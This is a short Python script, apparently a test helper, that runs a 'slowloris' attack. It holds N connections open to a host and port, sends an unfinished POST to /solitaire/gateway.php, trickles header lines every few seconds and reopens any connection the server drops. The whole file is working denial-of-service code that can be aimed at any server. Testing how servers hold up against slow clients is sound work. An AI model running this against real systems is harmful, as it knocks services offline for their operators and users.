#!/usr/bin/env python3
"""Holds N slow connections open to HOST:PORT: each sends the start of a request head and then
one more header line every INTERVAL seconds, never finishing it (a "slowloris"). Opens them all,
prints "open N" once they are connected, and keeps them until killed or SECONDS have passed.
Reopens a connection the server closed, so the load stays at N.
   slow_clients.py HOST PORT N [INTERVAL] [SECONDS]"""
import selectors
import socket
import sys
import time

host, port, count = sys.argv[1], int(sys.argv[2]), int(sys.argv[3])
interval = float(sys.argv[4]) if len(sys.argv) > 4 else 3.0
lifetime = float(sys.argv[5]) if len(sys.argv) > 5 else 3600.0
head = b"POST /solitaire/gateway.php HTTP/1.1\r\nHost: x\r\n"


def connect():
    s = socket.socket(socket.AF_INET, socket.SOCK_STREAM)
    s.connect((host, port))
    s.sendall(head)
    s.setblocking(False)
    return s


conns = [connect() for _ in range(count)]
print("open", len(conns), flush=True)
end = time.monotonic() + lifetime
line = 0
while time.monotonic() < end:
    time.sleep(interval)
    line += 1
    for i, s in enumerate(conns):
        try:
            s.send(b"X-Slow-%d: %d\r\n" % (line, line))
            if s.recv(1, socket.MSG_PEEK) == b"":
                raise OSError("closed")
        except BlockingIOError:
            pass
        except OSError:
            s.close()
            try:
                conns[i] = connect()
            except OSError:
                pass
